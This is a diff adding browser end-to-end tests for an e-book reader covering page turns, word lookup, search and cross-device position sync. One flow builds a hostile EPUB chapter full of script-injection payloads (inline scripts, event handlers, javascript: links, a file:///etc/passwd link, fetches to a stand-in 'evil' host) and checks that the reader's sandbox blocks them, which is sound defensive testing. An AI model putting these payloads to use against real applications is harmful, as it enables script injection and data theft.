@@ -1,0 +1,227 @@
+// Books in their own layout: the page that draws them, and all that a reader does with it.
+import assert from "node:assert/strict";
+import { mkdtempSync, writeFileSync } from "node:fs";
+import { createServer } from "node:http";
+import type { AddressInfo } from "node:net";
+import { tmpdir } from "node:os";
+import path from "node:path";
+import { strToU8, zipSync } from "fflate";
+import type { Frame, Page } from "playwright-core";
+import { eventually, flow } from "../harness";
+
+const book = "doc_a05d7c3894e14f72b6d90e8c2b4f1a77";
+
+/** The chapter that is shown: a frame that the page opened for itself. */
+async function chapter(page: Page) {
+  let shown: Frame | undefined;
+  await eventually(() => {
+    shown = page.frames().findLast((frame) => frame.url().startsWith("blob:"));
+    return shown !== undefined;
+  }, "No chapter is shown");
+  return shown as Frame;
+}
+
+/** Chooses a word of the chapter with a double click. */
+async function chooseWord(page: Page, word: string) {
+  const frame = await chapter(page);
+  const place = await frame.evaluate(`(() => {
+    const texts = document.createTreeWalker(document.body, NodeFilter.SHOW_TEXT);
+    while (texts.nextNode()) {
+      const at = texts.currentNode.data.indexOf(${JSON.stringify(word)});
+      if (at < 0) continue;
+      const range = document.createRange();
+      range.setStart(texts.currentNode, at);
+      range.setEnd(texts.currentNode, at + ${word.length});
+      const { x, y, width, height } = range.getBoundingClientRect();
+      return { x: x + width / 2, y: y + height / 2 };
+    }
+  })()`);
+  const { x, y } = place as { x: number; y: number };
+  const box = await (await frame.frameElement()).boundingBox();
+  assert(box, "The chapter is not on the screen");
+  await page.mouse.dblclick(box.x + x, box.y + y);
+}
+
+flow(
+  "original layout: from the pages of text into the book, a word looked up and kept, and on where it stopped",
+  { signedInAs: "second@example.com", language: "en-US", expectedErrors: [/403 \(Forbidden\)/] },
+  async ({ page, server, open, press, see, picture }) => {
+    const saved = () => server.world.progress.usr_second?.find(({ id }) => id === book);
+    const savedCfi = () => JSON.stringify(saved()?.place ?? {});
+    await open(`/reader?id=${book}&sectionIndex=1`);
+    await see("Forty Umbrellas");
+    await press("Reading settings");
+    await press("Switch to original book");
+    await see(/Original book · 2 \/ 8/);
+    await picture("open");
+    await press("Next");
+    await see(/2 \/ 8 · 6%/);
+    await eventually(() => savedCfi().includes("epubcfi(/6/4!"), "The page turn is not saved");
+
+    await chooseWord(page, "sandwiches");
+    await press("Look up");
+    await see("sandwich");
+    await picture("look-up");
+    await page.keyboard.press("Escape");
+    await chooseWord(page, "flower");
+    await press("Save vocabulary");
+    await see("Saved to vocabulary notes.");
+    await press("Save sentence");
+    await see("Saved to sentence notes.");
+    await picture("selection");
+    await press("Close panel");
+
+    await press("Contents");
+    await picture("contents");
+    await press("Thirty-One Letters");
+    await see(/5 \/ 8/);
+    // The addresses run out while the learner reads; the search renews them and goes on.
+    server.control.expireAddresses({});
+    await press("Search and bookmarks");
+    await page.getByRole("textbox", { name: "Search the whole book" }).fill("biscuit tin");
+    await page.keyboard.press("Enter");
+    await see(/Searched 8\/8 chapters/);
+    await press("Open result in chapter 5");
+    await (await chapter(page)).getByText("biscuit tin").first().waitFor();
+    await press("Next");
+    await eventually(() => savedCfi().includes("epubcfi(/6/10!"), "The later place is not saved");
+    const place = await page.getByText(/Original book · /).textContent();
+
+    await press("Reading settings");
+    await press("Larger");
+    await see("125%");
+    await picture("settings");
+    await press("Smaller");
+    await press("Close panel");
+    await press("Back");
+    await open(`/reader?id=${book}&readerMode=original`);
+    await see(place ?? "");
+    await press("Audiobook");
+    await see(/Chapter 5|Narrat|Play/);
+    await press("Back");
+    await press("Reading settings");
+    await press("Switch to learning mode");
+    await see("Thirty-One Letters");
+  },
+);
+
+const attackOn = (evil: string) => `top.attacked = true; fetch('${evil}/script')`;
+
+const hostileChapter = (
+  evil: string,
+  attack = attackOn(evil),
+) => `<html xmlns="http://www.w3.org/1999/xhtml" xmlns:xlink="http://www.w3.org/1999/xlink">
+<head><title>x</title><meta http-equiv="refresh" content="0;url=${evil}/refresh"/><base href="${evil}/"/>
+<link rel="preconnect" href="${evil}"/><link rel="stylesheet" href="${evil}/style.css"/><script>${attack}</script>
+<style>@import "${evil}/import.css"; @font-face { font-family: x; src: url(${evil}/font.woff) }
+body { font-family: x; background: url(${evil}/background.png) }</style></head>
+<body onload="${attack}"><h1>An honest heading</h1><script src="${evil}/script.js"></script>
+<img src="${evil}/picture.png" srcset="${evil}/large.png 2x" onerror="${attack}" alt=""/>
+<iframe src="${evil}/frame"></iframe><object data="${evil}/object"></object><video poster="${evil}/poster.png"></video>
+<svg xmlns="http://www.w3.org/2000/svg" onload="${attack}" width="200" height="20"><image xlink:href="${evil}/image.png"/>
+<a xlink:href="javascript:${attack}" target="_top"><text y="15">Drawn link</text></a></svg>
+<p><a href="javascript:${attack}">Script link</a> <a href="file:///etc/passwd">File link</a></p>
+<p><a href="https://example.com/page?q=1" target="_top">Outside link</a></p></body></html>`;
+
+function writeHostileBook(evil: string) {
+  const file = path.join(mkdtempSync(path.join(tmpdir(), "brimvex-")), "hostile.epub");
+  const text = {
+    "META-INF/container.xml": `<container xmlns="urn:oasis:names:tc:opendocument:xmlns:container"><rootfiles><rootfile full-path="book.opf" media-type="application/oebps-package+xml"/></rootfiles></container>`,
+    "book.opf": `<package xmlns="http://www.idpf.org/2007/opf" version="3.0"><metadata/><manifest><item id="one" href="one.xhtml" media-type="application/xhtml+xml"/></manifest><spine><itemref idref="one"/></spine></package>`,
+    "one.xhtml": hostileChapter(evil),
+  };
+  writeFileSync(
+    file,
+    zipSync(Object.fromEntries(Object.entries(text).map(([name, body]) => [name, strToU8(body)]))),
+  );
+  return file;
+}
+
+flow(
+  "original layout: a book that attacks runs nothing, loads nothing and leads nowhere by itself",
+  {
+    signedInAs: "learner@example.com",
+    language: "en-US",
+    expectedErrors: [/Content Security Policy|Refused to|Failed to load resource/],
+  },
+  async ({ page, server, open, press, see, picture }) => {
+    const document = server.world.catalogue.documents.find(({ id }) => id === book);
+    const reached: (string | undefined)[] = [];
+    const stranger = createServer((request, response) => {
+      reached.push(request.url);
+      response.end();
+    }).listen(0);
+    const evil = `http://localhost:${(stranger.address() as AddressInfo).port}`;
+    const attack = attackOn(evil);
+    if (document) document.material = writeHostileBook(evil);
+    await open(`/reader?id=${book}&readerMode=original`);
+    await see(/1 \/ 1/);
+    const text = await chapter(page);
+    await text.getByText("An honest heading").waitFor();
+    await picture("shown");
+    for (const link of ["Drawn link", "Script link", "File link"]) await text.getByText(link).click();
+
+    // What the page takes out of a chapter is one wall; its policy has to hold alone as well.
+    for (const frame of page.frames().slice(1)) {
+      await frame.evaluate(
+        `document.body.insertAdjacentHTML("beforeend", ${JSON.stringify(
+          `<img src="${evil}/late.png" onerror="${attack}"/><iframe src="${evil}/late-frame"></iframe>`,
+        )})`,
+      );
+      await frame.evaluate(`{
+        const script = document.createElementNS("http://www.w3.org/1999/xhtml", "script");
+        script.textContent = ${JSON.stringify(attack)};
+        document.body.append(script);
+      }`);
+      await frame.evaluate(`fetch("${evil}/fetch").catch(() => {})`);
+    }
+    await page.waitForTimeout(500);
+    assert.equal(await page.evaluate("window.attacked"), undefined);
+    assert.deepEqual(reached, []);
+    stranger.close();
+
+    await text.getByText("Outside link").click();
+    await see("https://example.com/page?q=1");
+    await picture("link");
+    await press("Cancel");
+    await text.getByText("An honest heading").waitFor();
+  },
+);
+
+flow(
+  "original layout: a page that dies comes back where it was, and another device's place is respected",
+  { signedInAs: "second@example.com", language: "en-US", expectedErrors: [/409 \(Conflict\)/] },
+  async ({ page, context, server, open, press, see, picture }) => {
+    const label = () => page.getByText(/Original book · /).textContent();
+    await open(`/reader?id=${book}&readerMode=original&sectionIndex=2`);
+    await see(/3 \/ 8/);
+    await press("Next");
+    await press("Next");
+    await page.waitForTimeout(500);
+    const place = (await label()) ?? "";
+    await page.frames()[1]?.evaluate("setTimeout(() => location.reload())");
+    await see("The reading page closed. Reopen the book.");
+    await picture("gone");
+    await press("Retry");
+    await see(place);
+
+    const tablet = await context.newPage();
+    await tablet.goto(`${server.baseURL}/`);
+    await tablet.evaluate("localStorage.clear()");
+    await tablet.goto(`${server.baseURL}/reader?id=${book}&readerMode=original`);
+    await tablet.getByText(place).waitFor();
+    const before = JSON.stringify(server.world.progress.usr_second);
+    await tablet.getByRole("button", { name: "Next" }).click();
+    await eventually(
+      () => JSON.stringify(server.world.progress.usr_second) !== before,
+      "The tablet saves no place",
+    );
+
+    await page.bringToFront();
+    await press("Next");
+    await see(/Position sync failed: Reading position changed on another device/);
+    await picture("conflict");
+    await press("Back");
+    await see("My materials");
+  },
+);
